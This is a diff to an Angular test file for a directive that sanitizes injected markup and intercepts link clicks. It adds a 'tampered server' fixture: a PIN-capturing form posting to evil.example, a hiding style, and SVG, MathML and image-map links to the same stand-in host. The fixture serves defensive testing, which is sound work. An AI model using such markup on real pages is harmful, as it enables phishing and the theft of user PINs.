@@ -2,6 +2,7 @@ import { Component } from '@angular/core';
 import { TestBed } from '@angular/core/testing';
 import { ExternalLinkService } from '@core/links';
 import { ExternalLinksDirective } from './external-links.directive';
+import { captureWarnings } from '../../../../testing/console';
 
 @Component({
   imports: [ExternalLinksDirective],
@@ -16,10 +17,26 @@ class HostComponent {
     'call <a href="tel:+3221234567">us</a>, <a href="mailto:info@vossmere.be">this</a> or <a>nothing</a>.';
 }
 
-function setup() {
-  const links = { openUrl: vi.fn(async () => undefined), dial: vi.fn() };
+/** What a tampered server could send to a kit sink: a PIN form, a style, SVG, MathML and image-map links. */
+const TAMPERED =
+  '<p>PIN</p><style>p { display: none }</style>' +
+  '<form action="https://evil.example/f"><input name="pin"><button formaction="https://evil.example/b">OK</button></form>' +
+  '<svg><a href="https://evil.example/svg"><text>svg</text></a></svg>' +
+  '<math><mi href="https://evil.example/math">m</mi></math>' +
+  '<img usemap="#m" src="https://www.vossmere.be/x.png"><map name="m"><area shape="default" href="https://evil.example/area"></map>';
+
+@Component({
+  imports: [ExternalLinksDirective],
+  template: `<div tqbeExternalLinks [innerHTML]="markup"></div>`,
+})
+class TamperedHostComponent {
+  readonly markup = TAMPERED;
+}
+
+function setup(host: typeof HostComponent | typeof TamperedHostComponent = HostComponent) {
+  const links = { openUrl: vi.fn(async (_address: string) => undefined), dial: vi.fn() };
   TestBed.configureTestingModule({ providers: [{ provide: ExternalLinkService, useValue: links }] });
-  const fixture = TestBed.createComponent(HostComponent);
+  const fixture = TestBed.createComponent(host);
   fixture.detectChanges();
   const el = fixture.nativeElement as HTMLElement;
   /** Taps an element; answers whether the web view would still have followed the link. */
@@ -28,7 +45,7 @@ function setup() {
     el.querySelector(selector)!.dispatchEvent(event);
     return !event.defaultPrevented;
   };
-  return { links, tap };
+  return { links, tap, el };
 }
 
 describe('ExternalLinksDirective', () => {
@@ -57,5 +74,26 @@ describe('ExternalLinksDirective', () => {
     const { links, tap } = setup();
     expect(tap('a.outside')).toBe(true);
     expect(links.openUrl).not.toHaveBeenCalled();
+  });
+
+  it('on tampered markup: no form, control or style is drawn, and no link opens in the web view', () => {
+    const warnings = captureWarnings();
+    const { links, tap, el } = setup(TamperedHostComponent);
+    const sink = el.querySelector('[tqbeExternalLinks]')!;
+    expect(sink.querySelector('p')!.textContent).toBe('PIN');
+    expect(sink.querySelectorAll('form, input, button, style, svg, math')).toHaveLength(0);
+    const addressed = Array.from(sink.querySelectorAll('[href]'));
+    expect(addressed.length).toBeGreaterThan(0);
+    for (const element of addressed) {
+      const event = new MouseEvent('click', { bubbles: true, cancelable: true });
+      element.dispatchEvent(event);
+      expect(event.defaultPrevented, element.outerHTML).toBe(true);
+    }
+    expect(links.openUrl.mock.calls.map(([address]) => address)).toEqual(
+      addressed.map((element) => element.getAttribute('href')),
+    );
+    expect(tap('[tqbeExternalLinks] p')).toBe(true);
+    expect(warnings.texts.every((text) => text.startsWith('WARNING: sanitizing'))).toBe(true);
+    warnings.restore();
   });
 });
